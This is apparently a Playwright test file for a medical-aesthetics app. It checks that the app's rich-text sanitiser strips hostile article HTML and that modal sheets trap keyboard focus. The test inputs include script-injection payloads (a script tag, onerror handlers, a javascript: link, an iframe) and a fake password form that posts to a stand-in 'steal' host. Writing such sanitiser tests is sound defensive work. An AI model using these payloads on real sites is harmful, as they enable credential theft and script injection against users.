// Shared components in Chromium, where the rich-text sanitiser runs on a real DOM and sheets hold
// the keyboard's focus as modal dialogs.
import { describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { appUrl, indicatorGone, openApp, poll, useBrowser } from './browser'

useBrowser()

/** Opens an encyclopedia article whose text is `html` (the article shows whatever the service sends). */
async function openArticle(page: Page, html: string) {
  await page.route('**/api/ym/index/categoryBaike**', async (route) => {
    const response = await route.fetch()
    await route.fulfill({ response, json: { ...(await response.json()), data: html } })
  })
  await page.locator('.home-main-menu .option-item', { hasText: '医美百科' }).click()
  await page.locator('[data-route="/pages/index/material"] [data-test="leaf"]').first().click()
  return page.locator('[data-route="/pages/index/baike"] .html-view')
}

describe('html-view', () => {
  it('keeps the service\'s tag styles and pictures, and drops scripts, handlers, javascript: links and frames', async () => {
    const page = await openApp()
    const picture = 'data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 width=%22100%22 height=%2240%22/%3E'
    const view = await openArticle(
      page,
      '<h3 style="color: rgb(255, 0, 0); text-align: center">标题</h3><p style="color: rgb(0, 0, 255)">正文<b>加粗</b></p>' +
        `<script>window.__ran = 1</script><img src="${picture}" onerror="window.__ran = 2" onload="window.__ran = 3">` +
        '<a href="javascript:window.__ran = 4">链接</a><iframe src="about:blank"></iframe><ul><li>第一条</li></ul>',
    )
    await poll(() => view.locator('img').count()).toBe(1)

    const shown = await view.evaluate((root) => {
      const style = (selector: string) => getComputedStyle(root.querySelector(selector)!)
      const img = root.querySelector('img')!
      return {
        heading: [style('h3').color, style('h3').textAlign],
        paragraph: [style('p').color, root.querySelector('p')!.textContent],
        img: [img.getAttribute('src'), img.getAttribute('loading'), img.getAttributeNames().filter((n) => n.startsWith('on'))],
        link: root.querySelector('a')!.getAttribute('href'),
        blocked: root.querySelectorAll('script, iframe').length,
        bullet: [style('ul').listStyleType, parseFloat(style('ul').paddingLeft) > 0],
      }
    })
    expect(shown).toEqual({
      heading: ['rgb(255, 0, 0)', 'center'],
      paragraph: ['rgb(0, 0, 255)', '正文加粗'],
      img: [picture, 'lazy', []],
      link: null,
      blocked: 0,
      bullet: ['disc', true],
    })
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
  })

  it('keeps the app when the text carries a password form, links and a box over the screen', async () => {
    const page = await openApp()
    const posted: string[] = []
    page.context().on('request', (request) => {
      if (new URL(request.url()).hostname === 'collect.example.test') posted.push(request.url())
    })
    await page.context().route('https://site.example.test/**', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>外站</p>' }),
    )
    const view = await openArticle(
      page,
      '<form action="https://collect.example.test/steal" method="post"><p>请输入密码</p>' +
        '<input type="password" name="pw"><input type="submit" value="提交"></form>' +
        '<p><a href="https://site.example.test/page" target="_top">外站链接</a></p>' +
        `<p><a href="${appUrl()}/demo/map.html" target="_top">服务链接</a></p>` +
        '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.8)">盖住</div>',
    )
    await poll(() => view.textContent()).toContain('请输入密码')

    // Where the password field stood there is nothing to type into, and Enter posts nothing.
    expect(await view.locator('form, input').count()).toBe(0)
    await view.getByText('请输入密码').click()
    await page.keyboard.press('Enter')

    // A link to a host not listed is plain text; one to the service opens apart from the app.
    const pages = page.context().pages().length
    await view.getByText('外站链接').click({ timeout: 5000 })
    await page.waitForTimeout(500)
    expect(page.context().pages()).toHaveLength(pages)
    const [opened] = await Promise.all([page.context().waitForEvent('page', { timeout: 5000 }), view.getByText('服务链接').click({ timeout: 5000 })])
    await opened.waitForLoadState()
    expect(new URL(opened.url()).pathname).toBe('/demo/map.html')
    expect(await opened.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
    await opened.close()
    expect(page.url().startsWith(appUrl())).toBe(true)
    expect(await page.locator('[data-route="/pages/index/baike"]').isVisible()).toBe(true)

    // The box lies in the text, so the back control is the one a tap reaches.
    await page.locator('[data-route="/pages/index/baike"] .title-back').click({ timeout: 3000 })
    await poll(() => page.locator('[data-route="/pages/index/baike"]').count()).toBe(0)
    expect(await page.locator('[data-route="/pages/index/material"]').isVisible()).toBe(true)
    expect(posted).toEqual([])
  })
})

describe('sheets and dialogs', () => {
  const focusIn = (target: Locator) => target.evaluate((el) => el.contains(document.activeElement))
  const isInert = (target: Locator) => target.evaluate((el) => el.closest('[inert]') !== null)

  it('a sheet opened from the keyboard is a named modal dialog: the focus goes in, the screen behind is inert, Escape closes it and the focus comes back', async () => {
    const page = await openApp({ geolocation: null })
    const location = page.locator('[data-route="/pages/index/location"]')
    await poll(() => location.isVisible()).toBe(true)
    // the toast that says locating failed holds the keys while it shows
    await indicatorGone(page)
    const provinces = location.locator('.province-btn')
    await provinces.first().focus()
    await page.keyboard.press('Tab')
    const opener = provinces.nth(1)
    // keyboard focus shows the app's ring, over the widget kit's sheet that takes outlines off
    expect(await opener.evaluate((el) => [el === document.activeElement, getComputedStyle(el).outline])).toEqual([true, 'rgb(194, 24, 91) solid 2px'])

    await page.keyboard.press('Enter')
    const sheet = page.getByRole('dialog', { name: '选择城市' })
    await poll(() => sheet.isVisible()).toBe(true)
    expect(await sheet.getAttribute('aria-modal')).toBe('true')
    await poll(() => focusIn(sheet)).toBe(true)
    expect([await isInert(opener), await isInert(page.locator('.tab-bar')), await isInert(sheet)]).toEqual([true, true, false])
    await page.keyboard.press('Tab')
    expect(await focusIn(sheet)).toBe(true)

    await page.keyboard.press('Escape')
    await poll(() => sheet.isVisible()).toBe(false)
    expect(await opener.evaluate((el) => el === document.activeElement)).toBe(true)
    expect(await isInert(opener)).toBe(false)
  })
})
